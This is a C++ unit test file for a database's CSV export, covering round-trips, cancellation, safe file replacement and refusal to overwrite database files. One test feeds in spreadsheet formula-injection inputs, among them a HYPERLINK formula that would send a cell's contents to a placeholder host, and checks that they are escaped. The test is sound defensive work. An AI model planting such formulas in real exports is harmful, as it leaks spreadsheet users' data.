#include "data/CsvExport.h"
#include "StrainFixture.h"
#include "data/Cursor.h"
#include "data/Database.h"
#include "support/CsvReader.h"

#include <gtest/gtest.h>

#ifndef _WIN32
#include <sys/wait.h>
#include <unistd.h>
#endif

#include <algorithm>
#include <csignal>
#include <fstream>
#include <iterator>

namespace {

using namespace vantrel::data;
using vantrel::data::testing::RawConnection;
using vantrel::data::testing::StrainFile;
using vantrel::model::Column;
namespace csv = vantrel::testing::csv;

// Stream buffer iterators hand over each byte, blanks and line breaks included, where formatted
// reading would skip them.
std::string readFile(const std::filesystem::path& file) {
    std::ifstream in(file, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// Sorted because the directory iterator promises no order. The sort goes by byte value, so
// "Strain.mdb" with its capital comes before "analyses.csv" in the expected lists.
std::vector<std::string> filesIn(const std::filesystem::path& dir) {
    std::vector<std::string> names;
    for (const auto& entry : std::filesystem::directory_iterator(dir))
        names.push_back(entry.path().filename().string());
    std::ranges::sort(names);
    return names;
}

// Texts a spreadsheet must get back exactly as stored.
const std::optional<std::string> kTexts[] = {
    "Assembly",
    "Smith, Jones & Co.",
    "The \"big\" press",
    "line one\r\nline two",
    "line one\nline two",
    "Zoë’s Gießerei – Łódź",
    "",
    std::nullopt,
    " leading and trailing blanks ",
    "\"",
    ",",
    "😀 emoji",
};

// Stores the texts, exports them, and compares the parsed file field by field with what a cursor
// reads from the database.
TEST(CsvExport, RoundTripKeepsEveryTextAndTellsNullFromEmpty) {
    StrainFile strain;
    {
        // The inner scope closes this cursor and database before the file is opened again for the
        // export, which therefore sees what was really saved.
        const auto database = Database::open(strain.file());
        Cursor cursor(*database);
        // Each text in a different column of its own row, so every column is exercised.
        int n = 0;
        for (const auto& text : kTexts) {
            cursor.addNew();
            // Column 0 is not set here. The text under test moves one column on with each row: n =
            // 0 puts it in column 1, n = 1 in column 2, and after the last column it starts over
            // at 1. The others get a filler such as "r0", so a value that slips into a
            // neighbouring column is noticed.
            for (int c = 1; c < vantrel::model::kColumnCount; ++c)
                cursor.setField(static_cast<Column>(c),
                                c == 1 + n % (vantrel::model::kColumnCount - 1)
                                    ? text
                                    : std::optional<std::string>("r" + std::to_string(n)));
            // Saves the new row; the next turn of the loop starts another with addNew.
            cursor.update();
            ++n;
        }
    }
    const std::filesystem::path out = strain.dir() / "analyses.csv";
    const auto database = Database::open(strain.file());
    // The count leaves out the header, which is why the parsed file must hold one record more.
    ASSERT_EQ(exportCsv(*database, out), std::size(kTexts));

    const std::string bytes = readFile(out);
    ASSERT_TRUE(bytes.starts_with("\xEF\xBB\xBF")) << "UTF-8 byte-order mark";
    EXPECT_TRUE(bytes.ends_with("\r\n"));
    const std::vector<csv::Record> records = csv::parse(bytes.substr(3));
    ASSERT_EQ(records.size(), std::size(kTexts) + 1);
    ASSERT_EQ(records[0].size(), std::size_t(vantrel::model::kColumnCount));
    for (int c = 0; c < vantrel::model::kColumnCount; ++c)
        EXPECT_EQ(records[0][std::size_t(c)].text, vantrel::model::columnNames()[std::size_t(c)]);

    // Read back as the database holds it: NULL is the one unquoted empty field.
    Cursor check(*database);
    // Record 0 is the header, so the first row of the cursor is compared with record 1.
    std::size_t r = 1;
    for (check.moveFirst(); check.hasCurrentRow(); check.moveNext(), ++r) {
        SCOPED_TRACE(r);
        ASSERT_LT(r, records.size());
        ASSERT_EQ(records[r].size(), std::size_t(vantrel::model::kColumnCount));
        for (int c = 0; c < vantrel::model::kColumnCount; ++c) {
            const std::optional<std::string> stored = check.field(static_cast<Column>(c));
            const csv::Field& field = records[r][std::size_t(c)];
            // A CSV field has no NULL of its own, so quoting carries the difference: NULL is
            // written as nothing between the commas, an empty text as "". A stored text that is
            // not empty may come with or without quotes.
            if (!stored)
                EXPECT_TRUE(field.text.empty() && !field.quoted) << "column " << c;
            else
                EXPECT_TRUE(field.text == *stored && (field.quoted || !stored->empty()))
                    << "column " << c << ": \"" << field.text << "\"";
        }
    }
    // The loop ends one past the last row. With twelve texts r is 13, equal to the header and
    // twelve records, so the file holds no rows beyond those of the cursor.
    EXPECT_EQ(r, records.size());
    EXPECT_EQ(filesIn(strain.dir()), (std::vector<std::string>{"Strain.mdb", "analyses.csv"}));
}

TEST(CsvExport, RowsComeInTheCursorsOrderWithoutRowsDeletedMeanwhile) {
    StrainFile strain(5);
    // A second connection that plays the part of another program working on the same file.
    RawConnection raw(strain.file());
    const auto database = Database::open(strain.file());
    // Deleted by another program after the database was opened.
    raw.execute("DELETE FROM Strain WHERE employer = 'row 3'");
    const std::filesystem::path out = strain.dir() / "out.csv";
    // Row 3 existed when the database was opened, so it may still be expected there. It must be
    // passed over, without a blank record in its place, and must not be counted.
    ASSERT_EQ(exportCsv(*database, out), 4u);
    const std::vector<csv::Record> records = csv::parse(readFile(out).substr(3));
    std::vector<std::string> shown;
    for (std::size_t r = 1; r < records.size(); ++r)
        shown.push_back(records[r][0].text + ":" + records[r][1].text);
    EXPECT_EQ(shown, (std::vector<std::string>{"1:row 1", "2:row 2", "4:row 4", "5:row 5"}));
}

TEST(CsvExport, AnEmptyTableGivesTheHeaderAlone) {
    StrainFile strain;
    const auto database = Database::open(strain.file());
    const std::filesystem::path out = strain.dir() / "out.csv";
    // Collects each progress report as a pair of rows done and rows in total.
    std::vector<std::pair<std::uint64_t, std::uint64_t>> told;
    EXPECT_EQ(exportCsv(*database, out,
                        [&](std::uint64_t done, std::uint64_t total) {
                            told.emplace_back(done, total);
                            return true;
                        }),
              0u);
    EXPECT_EQ(csv::parse(readFile(out).substr(3)).size(), 1u);
    // The callback is called even when there is nothing to export, with 0 of 0. Code that divides
    // by the total to show a percentage has to allow for this.
    EXPECT_EQ(told.back(), (std::pair<std::uint64_t, std::uint64_t>{0, 0}));
}

TEST(CsvExport, CancelledOrFailedExportsLeaveNoFileAndKeepAnOldOne) {
    // Enough rows for the progress to be reported again before the export is finished; with a few
    // rows there might be no moment in between at which to cancel.
    StrainFile strain(10000);
    const auto database = Database::open(strain.file());
    const std::filesystem::path out = strain.dir() / "out.csv";
    {
        std::ofstream old(out, std::ios::binary);
        old << "the export of last week";
    }
    std::vector<std::uint64_t> told;
    // The analyst cancels when the progress first moves on.
    EXPECT_EQ(exportCsv(*database, out,
                        [&](std::uint64_t done, std::uint64_t total) {
                            EXPECT_EQ(total, 10000u);
                            told.push_back(done);
                            // True lets the export go on. The first report, with 0 done, passes;
                            // the next one, with more than 0, returns false and cancels.
                            return done == 0;
                        }),
              std::nullopt);
    // Two reports exactly: the callback is not called again after it has returned false. The check
    // is fatal because told[1] is read next.
    ASSERT_EQ(told.size(), 2u);
    EXPECT_GT(told[1], 0u);
    EXPECT_LT(told[1], 10000u);
    // The old export is still whole, so the new rows cannot have been written straight into it.
    EXPECT_EQ(readFile(out), "the export of last week");
    EXPECT_EQ(filesIn(strain.dir()), (std::vector<std::string>{"Strain.mdb", "out.csv"}));

    const std::filesystem::path nowhere = strain.dir() / "no such folder" / "out.csv";
    try {
        exportCsv(*database, nowhere);
        // Reached only if no exception was thrown, which would otherwise let the test pass without
        // checking the message.
        ADD_FAILURE() << "written";
    } catch (const CsvExportError& error) {
        EXPECT_NE(
            std::string(error.what()).find("\"" + nowhere.string() + "\" could not be written"),
            std::string::npos)
            << error.what();
    }

    // Completed, it replaces the old file.
    EXPECT_EQ(exportCsv(*database, out), 10000u);
    // 10000 rows and the header.
    EXPECT_EQ(csv::parse(readFile(out).substr(3)).size(), 10001u);
    EXPECT_EQ(filesIn(strain.dir()), (std::vector<std::string>{"Strain.mdb", "out.csv"}));
}

// Texts a spreadsheet would run as a formula get a leading apostrophe; plain
// numbers and every other text stay as they are. --exact writes them all as stored.
TEST(CsvExport, FormulaTextsAreWrittenAsTextUnlessExact) {
    struct Case {
        const char* stored;
        const char* safe; // the field as a spreadsheet reads it
    };
    // The first character decides whether a text is suspect: =, +, -, @, tab or carriage return. A
    // whole number is then let through, so "-5" and "+1.5e3" stay while "-2+3" and a lone "-" get
    // the apostrophe. " =1" begins with a blank and "a=b" with a letter, so neither is touched.
    const Case cases[] = {
        {"=1+2", "'=1+2"},
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
         "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"},
        {"+A1", "'+A1"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\tcmd", "'\tcmd"},
        {"\r=1", "'\r=1"},
        {"-", "'-"},
        {"-5", "-5"},
        {"+1.5e3", "+1.5e3"},
        {"-0.25", "-0.25"},
        {".5", ".5"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"12", "12"},
    };
    StrainFile strain;
    {
        RawConnection raw(strain.file());
        for (const Case& c : cases)
            raw.insert(c.stored);
    }
    const auto database = Database::open(strain.file());
    // Both modes write to the same name, so the second run also replaces the result of the first.
    // The empty braces stand for no progress callback.
    for (const CsvTexts texts : {CsvTexts::SpreadsheetSafe, CsvTexts::Exact}) {
        const std::filesystem::path out = strain.dir() / "out.csv";
        ASSERT_EQ(exportCsv(*database, out, {}, texts), std::size(cases));
        const std::vector<csv::Record> records = csv::parse(readFile(out).substr(3));
        ASSERT_EQ(records.size(), std::size(cases) + 1);
        // Record i + 1 belongs to case i because of the header, and field 1 is the column that
        // insert filled.
        for (std::size_t i = 0; i < std::size(cases); ++i)
            EXPECT_EQ(records[i + 1][1].text,
                      texts == CsvTexts::Exact ? cases[i].stored : cases[i].safe)
                << "stored: " << cases[i].stored;
    }
}

// An export never lands on a database: the open one under any name (a hard
// or symbolic link to it), another SQLite or Access file, or a journal, WAL
// or shared-memory file beside one. Nothing is written or left behind.
TEST(CsvExport, NeverWritesOverADatabaseOrItsJournal) {
    StrainFile strain(4);
    const std::filesystem::path& dir = strain.dir();
    std::filesystem::create_hard_link(strain.file(), dir / "linked.csv");
    // Windows lets only some accounts make symbolic links.
    std::error_code noLinks;
    std::filesystem::create_symlink(strain.file(), dir / "symlink.csv", noLinks);
#ifndef _WIN32
    ASSERT_FALSE(noLinks) << noLinks.message();
#endif
    StrainFile other(1);
    const std::filesystem::path otherDb = dir / "other.mdb";
    std::filesystem::copy_file(other.file(), otherDb);
    const std::filesystem::path access = dir / "old.mdb";
    {
        std::ofstream jet(access, std::ios::binary);
        jet << std::string("\0\1\0\0Standard Jet DB\0", 20) << std::string(2000, '\0');
    }
    const std::string before = readFile(strain.file());
    const auto listing = filesIn(dir);
    const auto database = Database::open(strain.file());
    struct Case {
        std::filesystem::path target;
        const char* why;
    };
    std::vector<Case> cases{
        Case{strain.file(), "is the database that is open"},
        Case{dir / "linked.csv", "is the database that is open"},
        Case{dir / "." / "Strain.mdb", "is the database that is open"},
        Case{otherDb, "is a database"},
        Case{access, "is a database"},
        Case{dir / "Strain.mdb-journal", "belongs to the database"},
        Case{dir / "Strain.mdb-wal", "belongs to the database"},
        Case{dir / "Strain.mdb-shm", "belongs to the database"},
        Case{dir / "other.mdb-journal", "belongs to the database"},
    };
    if (!noLinks)
        cases.push_back(Case{dir / "symlink.csv", "is the database that is open"});
#ifdef _WIN32
    // Names differing in case, or in the separator, are one file there.
    cases.push_back(Case{dir / "STRAIN.MDB", "is the database that is open"});
    cases.push_back(
        Case{std::filesystem::path(dir.native() + L"/strain.mdb"), "is the database that is open"});
    cases.push_back(Case{dir / "STRAIN.MDB-journal", "belongs to the database"});
#endif
    for (const Case& c : cases) {
        SCOPED_TRACE(c.target.string());
        try {
            exportCsv(*database, c.target);
            ADD_FAILURE() << "exported";
        } catch (const CsvExportError& error) {
            EXPECT_NE(std::string(error.what()).find(c.why), std::string::npos) << error.what();
            EXPECT_TRUE(std::string(error.what()).starts_with("The analyses were not exported: "))
                << error.what();
        }
    }
    EXPECT_EQ(readFile(strain.file()), before);
    EXPECT_EQ(filesIn(dir), listing);
    EXPECT_EQ(RawConnection(strain.file()).count(), 4);
}

// A kill part-way leaves nothing under any name, and a FILE.part of someone
// else's is never touched, whether the export ends or is killed.
TEST(CsvExport, AKilledExportLeavesNothingAndOthersPartFilesAlone) {
#ifdef _WIN32
    GTEST_SKIP() << "needs fork() to kill an export part-way; Windows has none (the unpublished "
                    "file's removal is tested by OutputFile's tests)";
#else
    StrainFile strain(20000);
    const std::filesystem::path out = strain.dir() / "notes.csv";
    const std::filesystem::path part = strain.dir() / "notes.csv.part";
    {
        std::ofstream notes(part, std::ios::binary);
        notes << "my own notes";
    }
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        const auto database = Database::open(strain.file());
        exportCsv(*database, out, [](std::uint64_t done, std::uint64_t) {
            if (done > 0)
                std::raise(SIGKILL);
            return true;
        });
        _exit(0);
    }
    int status = 0;
    waitpid(child, &status, 0);
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << "the export ended";
    EXPECT_EQ(filesIn(strain.dir()), (std::vector<std::string>{"Strain.mdb", "notes.csv.part"}));
    EXPECT_EQ(readFile(part), "my own notes");

    const auto database = Database::open(strain.file());
    EXPECT_EQ(exportCsv(*database, out), 20000u);
    EXPECT_EQ(readFile(part), "my own notes");
    EXPECT_EQ(filesIn(strain.dir()),
              (std::vector<std::string>{"Strain.mdb", "notes.csv", "notes.csv.part"}));
#endif
}

} // namespace
